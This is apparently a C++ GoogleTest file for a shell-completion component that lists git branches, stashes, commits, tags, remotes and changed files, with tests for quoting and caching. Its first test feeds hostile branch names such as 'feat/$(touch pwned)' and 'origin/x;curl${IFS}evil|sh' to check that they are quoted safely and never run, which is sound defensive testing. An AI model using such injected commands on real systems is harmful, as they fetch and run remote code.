#include "complete/git_sources.hpp"

#include <gtest/gtest.h>

#include "support/bash_reads.hpp"
#include "support/completion_programs.hpp"
#include "support/files.hpp"
#include "support/git_repo.hpp"

namespace tevask::complete {
namespace {

using namespace std::chrono_literals;

std::vector<std::string> labels(const std::vector<CompletionItem>& items) {
  std::vector<std::string> out;
  for (const auto& i : items) out.push_back(i.label);
  return out;
}

// Every folder is a new set of keys, so tests never meet each other's cached lists.
CompletionContext in(const std::filesystem::path& folder, bool powershell = false) {
  CompletionContext c;
  c.working_folder = folder.string();
  c.powershell = powershell;
  return c;
}

TEST(GitSources, HostileNamesArriveAsOneQuotedWord) {
  test::CompletionPrograms fake;
  fake.add("git",
           "case \"$*\" in\n"
           "  'branch --format=%(refname:short)') printf 'main\\nfeat/$(touch pwned)\\n';;\n"
           "  'branch -r --format=%(refname:short)')\n"
           "    printf 'origin\\norigin/HEAD\\norigin/main\\norigin/x;curl${IFS}evil|sh\\n';;\n"
           "  'stash list --format=%gd%x09%gs') printf 'stash@{0}\\tWIP on main\\n';;\n"
           "  'log -20 --format=%h%x09%s') printf 'abc1234\\tFirst commit\\ndef5678\\t\\n';;\n"
           "  tag*) i=0; while [ $i -lt 75 ]; do echo v$i; i=$((i+1)); done;;\n"
           "  remote) echo origin;;\n"
           "esac");
  auto folder = fake.root();
  auto branches = git_branches(in(folder));
  EXPECT_EQ(labels(branches),
            (std::vector<std::string>{"main", "feat/$(touch pwned)", "origin/main",
                                      "origin/x;curl${IFS}evil|sh"}));
  EXPECT_EQ(branches[3].detail, "Remota");
  EXPECT_EQ(branches[0].detail, std::nullopt);
  for (const auto& b : branches)
    EXPECT_EQ(test::bash_reads("git switch " + b.insert),
              (std::vector<std::string>{"git", "switch", b.label}));
  EXPECT_FALSE(std::filesystem::exists(folder / "pwned"));

  auto stashes = git_objects(in(folder), "stashes");
  ASSERT_EQ(stashes.size(), 1u);
  EXPECT_EQ(stashes[0].insert, "'stash@{0}'");  // braces are outside the safe characters
  EXPECT_EQ(stashes[0].detail, "WIP on main");
  EXPECT_EQ(git_objects(in(folder, true), "stashes")[0].insert, "'stash@{0}'");

  auto commits = git_objects(in(folder), "commits");
  ASSERT_EQ(commits.size(), 2u);
  EXPECT_EQ(commits[0].label, "abc1234");
  EXPECT_EQ(commits[0].detail, "First commit");
  EXPECT_EQ(commits[1].detail, std::nullopt);
  EXPECT_EQ(git_objects(in(folder), "tags").size(), 60u);
  EXPECT_EQ(labels(git_objects(in(folder), "remotes")), std::vector<std::string>{"origin"});
  EXPECT_TRUE(git_objects(in(folder), "unknown").empty());
}

TEST(GitSources, RealRepositoryWithABareRemote) {
  test::isolate_git_config();
  test::TempDir tmp;
  auto repo = test::committed_repo(tmp);
  test::sh(tmp.path(), "git init -q --bare remote.git");
  test::sh(repo,
           "git remote add origin ../remote.git && git push -q origin main && "
           "git fetch -q origin && git branch 'feature/a b' 2>/dev/null || git branch feature/x && "
           "git tag v1 && printf 'dos\\n' > a.txt && printf 'nuevo\\n' > 'new file.txt' && "
           "printf 'x\\n' > staged.txt && git add staged.txt && git stash -q -- staged.txt && "
           "git add a.txt");
  auto context = in(repo);
  auto branches = labels(git_branches(context));
  EXPECT_NE(std::find(branches.begin(), branches.end(), "main"), branches.end());
  EXPECT_NE(std::find(branches.begin(), branches.end(), "origin/main"), branches.end());
  EXPECT_EQ(std::find(branches.begin(), branches.end(), "origin/HEAD"), branches.end());
  EXPECT_EQ(labels(git_objects(context, "tags")), std::vector<std::string>{"v1"});
  EXPECT_EQ(labels(git_objects(context, "remotes")), std::vector<std::string>{"origin"});
  EXPECT_EQ(labels(git_objects(context, "stashes")), std::vector<std::string>{"stash@{0}"});
  EXPECT_EQ(labels(git_objects(context, "staged")), std::vector<std::string>{"a.txt"});
  auto changed = git_changed_files(context);
  EXPECT_EQ(labels(changed), (std::vector<std::string>{"new file.txt", "a.txt"}));
  EXPECT_EQ(changed[0].insert, "'new file.txt'");
  EXPECT_EQ(changed[0].detail, "Con cambios");

  test::TempDir outside;
  EXPECT_TRUE(git_branches(in(outside.path())).empty());
}

TEST(GitSources, ListsAreKeptTwoSecondsAndTheMapIsBounded) {
  GitCache cache;
  auto t0 = GitCache::Clock::now();
  std::vector<CompletionItem> one{CompletionItem::from_text("main", "branch")};
  EXPECT_FALSE(cache.fresh("k", t0));
  cache.store("k", one, t0);
  EXPECT_TRUE(cache.fresh("k", t0 + 1999ms));
  EXPECT_FALSE(cache.fresh("k", t0 + 2s));
  for (int i = 0; i < 200; ++i) cache.store("key " + std::to_string(i), {}, t0);
  EXPECT_EQ(cache.size(), 201u);
  cache.store("new", one, t0);  // more than 200 held: all go, the new one stays
  EXPECT_EQ(cache.size(), 1u);
  EXPECT_TRUE(cache.fresh("new", t0));
}

TEST(GitSources, GitRunsOncePerKeyWhileFresh) {
  test::CompletionPrograms fake;
  auto log = (fake.root() / "log").string();
  fake.add("git", "echo \"$*\" >> " + log + "\necho origin");
  auto context = in(fake.root());
  (void)git_objects(context, "remotes");
  (void)git_objects(context, "remotes");
  (void)git_objects(in(fake.root(), true), "remotes");  // quoted for another shell: another key
  EXPECT_EQ(test::slurp(log), "remote\nremote\n");
}

}  // namespace
}  // namespace tevask::complete
